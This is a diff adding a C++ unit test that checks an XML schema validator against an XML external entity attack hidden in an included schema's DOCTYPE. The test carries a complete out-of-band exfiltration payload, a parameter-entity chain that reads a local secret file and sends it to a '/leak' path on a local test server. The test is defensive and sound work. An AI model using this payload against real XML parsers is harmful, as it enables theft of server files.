@@ -93,6 +93,27 @@ TEST_F(XmlValidationLoaderTest, HostileSchemaSendsNothingOut)
     }
 }
 
+TEST_F(XmlValidationLoaderTest, IncludedSchemaReachesNothingThroughItsDoctype)
+{
+    const std::string secret = Write("secret.txt", "TOPSECRET");
+    testsupport::LocalHttpServer server({});
+    const std::string url = server.url("");
+    server.set("/part.xsd", {"200 OK", "<!DOCTYPE xs:schema [\n<!ENTITY % secret SYSTEM 'file://" + secret +
+                                            "'>\n<!ENTITY % evil SYSTEM '" + url + "/evil.dtd'>\n%evil;\n"
+                                            "<!ENTITY name 'r'>]>\n<xs:schema " + kXs +
+                                            "><xs:element name='&name;' type='xs:string'/></xs:schema>"});
+    server.set("/evil.dtd", {"200 OK", "<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM '" + url +
+                                          "/leak?%secret;'>\">%wrap;%send;"});
+    Write("main.xsd", "<xs:schema " + kXs + "><xs:include schemaLocation='" + url + "/part.xsd'/></xs:schema>");
+    const OpenWatch secretWatch(secret);
+    ASSERT_TRUE(secretWatch.watching());
+    CXmlValidator validator;
+    // libxml2 gets the part without its DOCTYPE: the entity it declares is not there to substitute.
+    EXPECT_FALSE(validator.ValidateFile(Write("out.xml", noNamespaceDocument("main.xsd"))));
+    EXPECT_EQ(server.requests(), std::vector<std::string>{"/part.xsd"});
+    EXPECT_FALSE(secretWatch.opened());
+}
+
 TEST_F(XmlValidationLoaderTest, RemoteSchemaOrDtdOpensNoLocalFile)
 {
     const std::string types = Write("types.xsd", "<xs:schema " + kXs + "><xs:element name='r' type='xs:string'/>"
